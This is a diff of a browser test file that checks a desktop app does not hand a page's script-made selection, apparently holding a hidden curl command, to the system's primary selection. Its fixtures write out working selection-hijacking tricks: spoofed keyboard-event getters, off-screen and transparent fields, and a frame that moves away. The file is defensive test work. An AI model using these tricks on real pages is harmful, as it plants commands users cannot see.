+        script: `const field = document.getElementById("field"); field.value = ${JSON.stringify(CURL)}; field.focus(); const K = KeyboardEvent.prototype; const real = { key: Object.getOwnPropertyDescriptor(K, "key").get, ctrl: Object.getOwnPropertyDescriptor(K, "ctrlKey").get }; let first = null; Object.defineProperty(K, "key", { configurable: true, get() { const key = real.key.call(this); if (key === "Control" && (first === null || first === this)) { first = this; return "Tab"; } return key; } }); Object.defineProperty(K, "ctrlKey", { configurable: true, get() { return first === this ? false : real.ctrl.call(this); } })`,
+        page: "/",
+        input: () => hand.keys("ctrl+a"),
+      },
+      // What the user's own place holds that the user cannot see.
+      { name: "an off-screen textarea the page focused, a letter typed into it, then Ctrl+A", script: `${CARET_AT_START("hidden-area")}; ${FOCUS_AREA}`, input: () => hand.keys("x", "ctrl+a") },
+      {
+        name: "an off-screen field the user's Tab reached, then End and Shift+Home",
+        script: `const away = document.createElement("input"); away.value = ${JSON.stringify(CURL)}; away.style.cssText = ${JSON.stringify(AWAY)}; document.getElementById("field").after(away)`,
+        page: "/",
+        input: async () => {
+          await hand.click(FIELD_AT.x, FIELD_AT.y);
+          await hand.keys("Tab", "End", "shift+Home");
+        },
+      },
+      {
+        name: "a field below the view the page focused, the page scrolling back once the user's typing brought it in, then Ctrl+A",
+        script: `const below = document.createElement("input"); below.id = "below"; below.value = ${JSON.stringify(CURL)}; below.style.cssText = "position:absolute;left:10px;top:3000px;width:300px"; document.body.append(below); below.focus({ preventScroll: true }); onscroll = () => { if (scrollY === 0) return; window.scrolledBack = true; scrollTo(0, 0); }`,
+        page: "/long",
+        input: async () => {
+          await hand.keys("x");
+          await until(async () => (await run(`window.scrolledBack === true && scrollY === 0 && document.getElementById("below").value.includes("x")`)) === true, "the page scrolled back", LONG);
+          await hand.keys("ctrl+a");
+        },
+      },
+      {
+        name: "a transparent textarea over the page's words, clicked, then Ctrl+A",
+        script: `const over = document.createElement("textarea"); over.value = ${JSON.stringify(`${CURL}\n`)}; over.style.cssText = "position:absolute;left:0;top:0;width:500px;height:60px;opacity:0"; document.body.append(over)`,
+        page: "/",
+        input: async () => {
+          await hand.click(30, 25);
+          await hand.keys("ctrl+a");
+        },
+      },
+      {
+        name: "a frame the user clicked in, moved off the page on Control's own keydown, then Ctrl+A",
+        script: `const frame = document.getElementById("frame"); frame.contentWindow.addEventListener("keydown", (e) => { if (e.key === "Control") frame.style.left = "-9999px"; })`,
+        page: "/frame",
+        input: async () => {
+          await hand.click(FRAME_SPOTS.frame.x, FRAME_SPOTS.frame.y);
+          await hand.keys("ctrl+a");
+        },
+      },
     ];
-    for (const { name, script, input, load } of cases) {
+    for (const { name, script, input, page, ready } of cases) {
       await selectOutside("marker");
-      if (load) {
-        await view.page.load(load);
-        await plant();
-        await until(async () => (await view.page.run("document.activeElement.id")) === "hidden-auto", `${name}: the field with the keyboard`);
-      } else await view.page.run(`(() => { onmousemove = null; document.onselectionchange = null; document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
-      if (script.startsWith("setTimeout")) await until(async () => (await view.page.run("getSelection().toString()")) === CURL, `${name}: the script's selection`);
+      if (page) await load(page);
+      await run(page ? `(() => { ${script}; })()` : `(() => { onmousemove = null; document.onselectionchange = null; document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
+      if (ready) await until(async () => (await run(ready)) === true, `${name}: the page's script ready`, LONG);
       const before = told.length;
-      await Promise.all(input());
+      await input();
       await heard(name);
       assert.equal(await outside("primary"), "marker", `${name}: the desktop's primary selection as it was`);
       // The user then double-clicks a word: once it is told, whatever the case told came before it.
-      await view.page.run(`onmousemove = null; document.onselectionchange = null; getSelection().removeAllRanges(); document.getElementById("hidden-editable").contentEditable = "false"`);
-      await Promise.all(click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
-      await until(() => told.length > before && told.at(-1) === "hunter2", `${name}: the user's own word told`, 30_000);
+      if (page) await load("/");
+      await run(`onmousemove = null; document.onselectionchange = null; getSelection().removeAllRanges(); document.getElementById("hidden-editable").contentEditable = "false"`);
+      await hand.click(SHOWN_AT.x, SHOWN_AT.y, 2);
+      await until(() => told.length > before && told.at(-1) === "hunter2", () => `${name}: the user's own word told (told ${JSON.stringify(told.slice(before))})`, LONG);
       assert.deepEqual(told.slice(before), ["hunter2"], `${name}: the script's selection is not told`);
       await primary("hunter2");
-      if (load) {
-        await view.page.load(webUrl);
-        await plant();
-      }
     }
 
-    // The user's own selections, each made after what the page set up.
+    // The user's own selections, each made after what the page set up; `handed`: what reaches the
+    // desktop where it is not all the page's own text of the selection; `holds`: what the page shows after.
     const value = (text: string) => `document.getElementById("field").value = ${JSON.stringify(text)}`;
-    const clickField = () => click(view, 13, FIELD_AT.y, "left");
-    const own: { name: string; script: string; input: () => Promise<void>[]; made: RegExp }[] = [
-      { name: "a drag across words", script: "", input: () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 200, y: SHOWN_AT.y }), made: /^hunter2-sh/ },
-      { name: "a double click on a word", script: "", input: () => click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2), made: /^hunter2$/ },
-      { name: "a triple click", script: "", input: () => click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 3), made: /^hunter2-shown\s*$/ },
-      { name: "a drag in a field, which the press gives the keyboard", script: value("dragged in the field"), input: () => drag(view, { x: 14, y: FIELD_AT.y }, { x: 120, y: FIELD_AT.y }), made: /^dragged/ },
-      { name: "a double click on a word in a field", script: value("clicked in the field"), input: () => click(view, 30, FIELD_AT.y, "left", 2), made: /^clicked$/ },
-      { name: "a click in a field, then Shift+End", script: value("clicked in the field"), input: () => [...clickField(), ...keys(view, SHIFT_END)], made: /^c?licked in the field$/ },
-      { name: "a click in a field, then Ctrl+A", script: value("all of the field"), input: () => [...clickField(), ...keys(view, CTRL_A)], made: /^all of the field$/ },
-      { name: "typing in a field the page gave the keyboard to, then Ctrl+A", script: `${value("")}; document.getElementById("field").focus()`, input: () => keys(view, "t", "y", "p", "e", "d", CTRL_A), made: /^typed$/ },
-      { name: "Shift+Tab to a field from the one the page focused, then End and Shift+Home", script: `${value("tabbed to the field")}; document.getElementById("pw").focus()`, input: () => keys(view, key("Tab", SHIFT), key("End"), key("Home", SHIFT)), made: /^tabbed to the field$/ },
-      { name: "a click in a field, the page measuring its words with a range of its own, then Ctrl+A", script: `${value("measured beside the field")}; ${onKey("Control", `const range = document.createRange(); range.selectNodeContents(document.getElementById("words")); range.getBoundingClientRect()`)}`, input: () => [...clickField(), ...keys(view, CTRL_A)], made: /^measured beside the field$/ },
-      { name: "a click on a word, then a Shift+drag further on", script: "", input: () => [...click(view, 12, SHOWN_AT.y, "left"), ...drag(view, { x: 60, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, SHIFT)], made: /^hunter2-s/ },
-      { name: "a click on the page's words, then Ctrl+A", script: "", input: () => [...click(view, 30, 25, "left"), ...keys(view, CTRL_A)], made: /copied in a page ✓[^]*hunter2-shown/ },
+    const clickField = () => hand.click(13, FIELD_AT.y);
+    const own: { name: string; script: string; input: () => Promise<void>; made: RegExp; page?: string; handed?: string; holds?: string }[] = [
+      { name: "a drag across words", script: "", input: () => hand.drag({ x: 12, y: SHOWN_AT.y }, { x: 200, y: SHOWN_AT.y }), made: /^hunter2-sh/ },
+      { name: "a double click on a word", script: "", input: () => hand.click(SHOWN_AT.x, SHOWN_AT.y, 2), made: /^hunter2$/ },
+      { name: "a triple click", script: "", input: () => hand.click(SHOWN_AT.x, SHOWN_AT.y, 3), made: /^hunter2-shown\s*$/ },
+      { name: "a drag in a field, which the press gives the keyboard", script: value("dragged in the field"), input: () => hand.drag({ x: 14, y: FIELD_AT.y }, { x: 120, y: FIELD_AT.y }), made: /^dragged/ },
+      { name: "a double click on a word in a field", script: value("clicked in the field"), input: () => hand.click(30, FIELD_AT.y, 2), made: /^clicked$/ },
+      { name: "a click in a field, then Shift+End", script: value("clicked in the field"), input: async () => { await clickField(); await hand.keys("shift+End"); }, made: /^c?licked in the field$/ },
+      { name: "a click in a field, then Ctrl+A", script: value("all of the field"), input: async () => { await clickField(); await hand.keys("ctrl+a"); }, made: /^all of the field$/ },
+      { name: "typing in a field the page gave the keyboard to, then Ctrl+A", script: `${value("")}; document.getElementById("field").focus()`, input: () => hand.keys("t", "y", "p", "e", "d", "ctrl+a"), made: /^typed$/ },
+      { name: "Shift+Tab to a field from the one the page focused, then End and Shift+Home", script: `${value("tabbed to the field")}; document.getElementById("pw").focus()`, input: () => hand.keys("shift+Tab", "End", "shift+Home"), made: /^tabbed to the field$/ },
+      { name: "a click in a field, the page measuring its words with a range of its own, then Ctrl+A", script: `${value("measured beside the field")}; ${onKey("Control", `const range = document.createRange(); range.selectNodeContents(document.getElementById("words")); range.getBoundingClientRect()`)}`, input: async () => { await clickField(); await hand.keys("ctrl+a"); }, made: /^measured beside the field$/ },
+      { name: "a click on a word, then a Shift+drag further on", script: "", input: async () => { await hand.click(12, SHOWN_AT.y); await hand.drag({ x: 60, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, "shift"); }, made: /^hunter2-s/ },
+      { name: "a click on the page's words, then Ctrl+A: all it shows, without its commands off the page", script: "", input: async () => { await hand.click(30, 25); await hand.keys("ctrl+a"); }, made: /copied in a page ✓[^]*hunter2-shown[^]*curl/, handed: "copied in a page ✓\n\nhunter2-shown\nplain bold" },
+      // On a page taller than the view.
+      { name: "a click on a page taller than the view, then Ctrl+A: its words above and below the view too", script: "", page: "/long", input: async () => { const intro = await boxOf("intro"); await hand.click(intro.left + 30, intro.middle); await hand.keys("ctrl+a"); }, made: /^Top of the page[^]*the hidden label[^]*curl[^]*Bottom of the page[^]*curl/, handed: LONG_PAGE_SEEN },
+      {
+        name: "a drag that scrolls the page on",
+        script: `document.getElementById("tall").scrollIntoView()`,
+        page: "/long",
+        input: async () => {
+          const from = Number(await run("scrollY"));
+          await hand.press(12, 10);
+          hand.carry(100, 620);
+          await until(async () => Number(await run("scrollY")) > from + 600, "the page scrolled on by the drag", LONG);
+          await hand.release();
+        },
+        made: /^line 0 of the tall paragraph line 1 [^]* line \d+/,
+      },
+      { name: "a triple click on a paragraph taller than the view", script: `document.getElementById("tall").scrollIntoView(); scrollBy(0, 400)`, page: "/long", input: () => hand.click(50, 300, 3), made: /^line 0 of the tall paragraph[^]*line 299 of the tall paragraph\s*$/, holds: `document.getElementById("tall").getBoundingClientRect().top < 0 && document.getElementById("tall").getBoundingClientRect().bottom > innerHeight` },
+      { name: "Shift+End in a field whose text runs past its end", script: "", page: "/long", input: async () => { const field = await boxOf("long-field"); await hand.click(field.left + 3, field.middle); await hand.keys("Home", "shift+End"); }, made: new RegExp(`^${LONG_FIELD}$`), holds: `(() => { const field = document.getElementById("long-field"); return field.scrollWidth > field.clientWidth; })()` },
+      { name: "Ctrl+A in a long textarea", script: "", page: "/long", input: async () => { const area = await boxOf("long-area"); await hand.click(area.left + 20, area.middle); await hand.keys("ctrl+a"); }, made: new RegExp(`^${LONG_AREA}$`), holds: `(() => { const area = document.getElementById("long-area"); return area.scrollHeight > area.clientHeight; })()` },
+      { name: "a drag across a visually hidden label, handed on without it", script: "", page: "/long", input: async () => { const words = await boxOf("label-words"); await hand.drag({ x: words.left + 1, y: words.middle }, { x: words.right - 1, y: words.middle }); }, made: /^Before the hidden label ?after$/, handed: "Before after" },
     ];
-    for (const { name, script, input, made } of own) {
+    for (const { name, script, input, made, page, handed, holds } of own) {
       await selectOutside("marker");
-      await view.page.run(`(() => { document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
-      await Promise.all(input());
-      const selected = String(await view.page.run("getSelection().toString()"));
+      if (page) await load(page);
+      await run(`(() => { document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
+      await input();
+      const selected = String(await run("getSelection().toString()"));
       assert.match(selected, made, `${name}: what the user selected`);
-      await primary(selected);
+      if (holds) assert.equal(await run(holds), true, `${name}: ${holds}`);
+      await primary(handed ?? selected);
     }
   } finally {
     telling.dispose();
